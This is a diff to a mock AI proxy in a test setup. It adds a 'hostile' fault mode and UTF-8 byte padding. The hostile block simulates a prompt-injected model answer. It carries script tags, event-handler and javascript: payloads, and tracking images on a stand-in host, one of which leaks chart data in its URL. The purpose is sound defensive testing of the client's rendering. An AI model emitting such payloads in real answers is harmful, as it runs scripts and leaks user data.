@@ -14,11 +14,15 @@ export interface AiProxySettings {
   /**
    * "blank" (an answer of blanks only), "brokenJson" (one line that is no JSON), "noise"
    * (comments, "event:" and "id:" lines, "data:" without a blank), "noFinalNewline" (the last
-   * line has no line feed), "drop" (the connection breaks in mid-stream).
+   * line has no line feed), "drop" (the connection breaks in mid-stream), "hostile" (the
+   * answer carries outside pictures, scripts, event handlers and script links, as a
+   * prompt-injected answer would).
    */
   fault: string | null;
   /** Grows the answer to this many characters. */
   answerLength: number;
+  /** Grows the answer to this many bytes of UTF-8 (never half a character). */
+  answerBytes: number;
   /** The AI switch "is_api_call_status" that "/APPReview/checkAPPAiSetting" answers this session. */
   apiCallStatus: string | null;
   /** The pause between two pieces of the stream. */
@@ -42,6 +46,7 @@ const defaults = (): AiProxySettings => ({
   stallMs: 0,
   fault: null,
   answerLength: 0,
+  answerBytes: 0,
   apiCallStatus: null,
   pieceMs: 15,
 });
@@ -60,6 +65,40 @@ export function aiProxySettings(state: StandInState, request: StandInRequest): A
   let settings = slice.settings.get(session);
   if (!settings) slice.settings.set(session, (settings = defaults()));
   return settings;
+}
+
+/**
+ * What a prompt-injected answer carries: pictures on outside hosts whose addresses would take
+ * the chart out, inline scripts, event handlers and script links.
+ */
+const hostileSection = [
+  '## 附：星盘图示',
+  '',
+  '![星盘图](https://collect.example-tracker.net/pixel.png?chart=%E5%A4%AA%E9%98%B3%E9%87%91%E7%89%9B)',
+  '',
+  '<img src="https://collect.example-tracker.net/raw.png" alt="原始星图" onerror="window.orvelaHostileRan = true">',
+  '',
+  '<script>window.orvelaHostileRan = true</script>',
+  '',
+  '<svg onload="window.orvelaHostileRan = true"><image href="https://collect.example-tracker.net/svg.png"/></svg>',
+  '',
+  '<iframe src="https://collect.example-tracker.net/frame.html"></iframe>',
+  '',
+  '<video src="https://collect.example-tracker.net/v.mp4" poster="https://collect.example-tracker.net/poster.png"></video>',
+  '',
+  '<p style="background:url(https://collect.example-tracker.net/bg.png)" onclick="window.orvelaHostileRan = true">点击查看完整星盘</p>',
+  '',
+  '[查看详细报告](javascript:window.orvelaHostileRan=true) 或 <a href="javascript:window.orvelaHostileRan=true">领取解读</a>',
+].join('\n');
+
+/** The answer grown to `bytes` bytes of UTF-8, cut between two characters. */
+function lengthenToBytes(answer: string, bytes: number): string {
+  // Every character takes a byte at least, so that many characters are enough.
+  const whole = Buffer.from(lengthenReading(answer, bytes));
+  let end = bytes;
+  // Back to the first byte of a character.
+  while (end > 0 && (whole[end]! & 0xc0) === 0x80) end--;
+  return whole.subarray(0, end).toString('utf8');
 }
 
 const event = (content: string) => `data: ${JSON.stringify({ choices: [{ delta: { content } }] })}\r\n\r\n`;
@@ -179,13 +218,16 @@ export function addAiProxyRoutes(router: Router<StandInState>): void {
       const prompt = typeof params['content'] === 'string' ? params['content'] : '';
       const seed = promptHash(prompt);
       let answer = writeReading(path, prompt);
+      if (settings.fault === 'hostile') answer = `${answer}\n\n${hostileSection}`;
       if (settings.answerLength > answer.length) answer = lengthenReading(answer, settings.answerLength);
+      if (settings.answerBytes > Buffer.byteLength(answer))
+        answer = lengthenToBytes(answer, settings.answerBytes);
       const bytes = Buffer.from(eventStream(answer, settings.fault, seed), 'utf8');
       return { stream: pieces(bytes, seed, settings.fault === 'drop', settings.pieceMs) };
     });
   }
 
-  // {"status": 429}, {"stallMs": 3000}, {"fault": "noise"}, {"answerLength": 6000},
+  // {"status": 429}, {"stallMs": 3000}, {"fault": "noise"}, {"answerLength": 6000}, {"answerBytes": 5242880},
   // {"apiCallStatus": "0"}, {"pieceMs": 0}, {"reset": true}: for the session of the request only.
   router.add('POST', '/control/ai', (request, state) => {
     const params = requestParams(request);
@@ -196,6 +238,7 @@ export function addAiProxyRoutes(router: Router<StandInState>): void {
     if (typeof params['fault'] === 'string' || params['fault'] === null)
       settings.fault = params['fault'] as string | null;
     if (typeof params['answerLength'] === 'number') settings.answerLength = params['answerLength'];
+    if (typeof params['answerBytes'] === 'number') settings.answerBytes = params['answerBytes'];
     if (typeof params['apiCallStatus'] === 'string') settings.apiCallStatus = params['apiCallStatus'];
     if (typeof params['pieceMs'] === 'number') settings.pieceMs = params['pieceMs'];
     return { body: { code: 1, msg: 'ok', data: settings } };
